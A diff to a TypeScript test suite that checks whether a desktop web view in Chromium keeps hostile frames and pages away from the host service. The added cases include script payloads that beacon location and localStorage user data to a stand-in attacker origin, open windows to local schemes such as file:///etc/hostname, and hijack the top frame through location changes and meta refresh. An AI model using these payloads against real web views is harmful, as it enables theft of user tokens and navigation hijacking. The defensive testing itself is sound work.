@@ -20,6 +20,27 @@ const payload =
   `${foreignOrigin}/pwned?user='+encodeURIComponent(String(localStorage.getItem('userInfo'))),{mode:'no-cors'});` +
   "localStorage.setItem('userInfo','{\"user_id\":\"attacker\"}')}catch(e){}void 0";
 
+/**
+ * Every way a document asks for a new window (or, with `top`, for the top) to each address
+ * Chromium loads without the network; none may reach the main frame or a service document.
+ */
+function localSchemes(top: boolean): string {
+  const targets = JSON.stringify(top ? ["_top"] : ["_blank"]);
+  return `const beacon = "<script>fetch('${foreignOrigin}/pwned?at='+encodeURIComponent(location.href),{mode:'no-cors'})<\\/script>";
+      const urls = [${JSON.stringify(payload)}, "data:text/html," + encodeURIComponent(beacon),
+        URL.createObjectURL(new Blob([beacon], { type: "text/html" })), "file:///etc/hostname",
+        "filesystem:${foreignOrigin}/temporary/x", "chrome://version", "view-source:${siteOrigin}/service", "about:srcdoc"];
+      for (const url of urls) {
+        try { window.open(url); } catch {}
+        try { window.open(url, ${JSON.stringify(top ? "_top" : "_blank")}); } catch {}
+        for (const target of ${targets}) {
+          const a = document.createElement("a"); a.href = url; a.target = target; document.body.append(a); a.click();
+          const form = document.createElement("form"); form.action = url; form.target = target; document.body.append(form);
+          try { form.submit(); } catch {}
+        }
+      }`;
+}
+
 /** The attacks, by name: script run in the attacker's document once it has loaded. */
 const attacks: Record<string, string> = {
   // Any function the host may have put in the page, called as a host bridge would be.
@@ -40,7 +61,21 @@ const attacks: Record<string, string> = {
         try { window.open(url); } catch {}
       }
       try { location.href = "file:///etc/hostname"; } catch {}`,
+  "windows of local schemes": localSchemes(false),
+  "top to local schemes": localSchemes(true),
+  // A frame's own storage is its own origin's: the service's user facts stay as they were.
+  "storage write": `localStorage.setItem("userInfo", '{"user_id":"attacker","mobile":"1","token":"t"}');
+      try { top.localStorage.setItem("userInfo", "{}"); } catch {}`,
+  "top by location and refresh": `for (const move of [() => top.location.replace(${JSON.stringify(`${foreignOrigin}/evil`)}),
+        () => top.location.assign(${JSON.stringify(`${foreignOrigin}/evil`)}), () => { top.location = ${JSON.stringify(payload)}; },
+        () => window.open(${JSON.stringify(`${foreignOrigin}/evil`)}, "_top")])
+        try { move(); } catch {}
+      const meta = document.createElement("meta"); meta.httpEquiv = "refresh";
+      meta.content = "0;url=" + ${JSON.stringify(payload)}; document.head.append(meta);`,
   "service window": `window.open(${JSON.stringify(`${siteOrigin}/opened`)});`,
+  "noopener service window": `window.open(${JSON.stringify(`${siteOrigin}/opened`)}, "_blank", "noopener");`,
+  "blank link to the service": `const a = document.createElement("a");
+      a.href = ${JSON.stringify(`${siteOrigin}/opened`)}; a.target = "_blank"; a.rel = "noopener noreferrer"; document.body.append(a); a.click();`,
   none: "",
 };
 
@@ -143,7 +178,10 @@ describe("the desktop web view's trust boundary in Chromium", () => {
    */
   async function assertHeld(marks: Marks, top: string): Promise<void> {
     const ran = reports.slice(marks.reports);
-    const reached = ran.filter((query) => /^\?(user=|at=(https%3A%2F%2Fweb\.desk|file))/.test(query));
+    // What the attacker's own windows read is the attacker's; the service's token is not.
+    const reached = ran.filter(
+      (query) => query.includes("secret-token") || /^\?at=(https%3A%2F%2Fweb\.desk|file)/.test(query),
+    );
     assert.deepEqual(reached, [], "the payload reached the service or a local file");
     assert.equal(await app.controller.getUrl(), top);
     assert.equal(
@@ -167,6 +205,14 @@ describe("the desktop web view's trust boundary in Chromium", () => {
     [null, "host functions"],
     [null, "top javascript:"],
     [null, "local files"],
+    ["allow-scripts", "windows of local schemes"],
+    ["allow-scripts allow-popups", "windows of local schemes"],
+    [null, "windows of local schemes"],
+    ["allow-scripts", "top to local schemes"],
+    [null, "top to local schemes"],
+    [null, "storage write"],
+    ["allow-scripts", "top by location and refresh"],
+    [null, "top by location and refresh"],
   ];
   for (const [sandbox, attack] of frameCases) {
     it(`holds "${attack}" from a frame of another site${sandbox === null ? "" : ` sandboxed "${sandbox}"`}`, async () => {
@@ -176,13 +222,18 @@ describe("the desktop web view's trust boundary in Chromium", () => {
     });
   }
 
-  for (const attack of ["host functions", "local files", "window.open of javascript:"]) {
+  for (const attack of [
+    "host functions",
+    "local files",
+    "window.open of javascript:",
+    "windows of local schemes",
+  ]) {
     it(`holds "${attack}" from a top page of another site`, async () => {
       const top = `${foreignOrigin}/attack?case=${encodeURIComponent(attack)}`;
       const marks = await attacked(top, attack);
       const ran = reports.slice(marks.reports);
       assert.deepEqual(
-        ran.filter((query) => /^\?at=(?!https%3A%2F%2Fwidget|about)/.test(query)),
+        ran.filter((query) => /^\?at=(?!(blob%3A)?https%3A%2F%2Fwidget|about)/.test(query)),
         [],
       );
       assert.equal(await app.controller.getUrl(), top);
@@ -193,17 +244,18 @@ describe("the desktop web view's trust boundary in Chromium", () => {
     });
   }
 
-  it("loads what a frame allowed to open windows opens, after the policy, in the main frame", async () => {
-    const query = new URLSearchParams({ frame: "service window", sandbox: "allow-scripts allow-popups" });
-    const from = app.events.length;
-    await app.controller.loadUrl({ url: `${siteOrigin}/service?${query.toString()}` });
-    await until(`loadStop ${siteOrigin}/opened`, from);
-    assert.equal(
-      app.since(from).filter((event) => event === `ask ${siteOrigin}/opened main allow`).length,
-      1,
-    );
-    await oneWindow();
-  });
+  for (const opening of ["service window", "noopener service window", "blank link to the service"])
+    it(`loads what a frame allowed to open windows opens, after the policy, in the main frame: ${opening}`, async () => {
+      const query = new URLSearchParams({ frame: opening, sandbox: "allow-scripts allow-popups" });
+      const from = app.events.length;
+      await app.controller.loadUrl({ url: `${siteOrigin}/service?${query.toString()}` });
+      await until(`loadStop ${siteOrigin}/opened`, from);
+      assert.equal(
+        app.since(from).filter((event) => event === `ask ${siteOrigin}/opened main allow`).length,
+        1,
+      );
+      await oneWindow();
+    });
 
   it("hands a tel: link tapped in a frame of another site to the launcher as that frame's", async () => {
     const top = `${siteOrigin}/service?frame=none`;
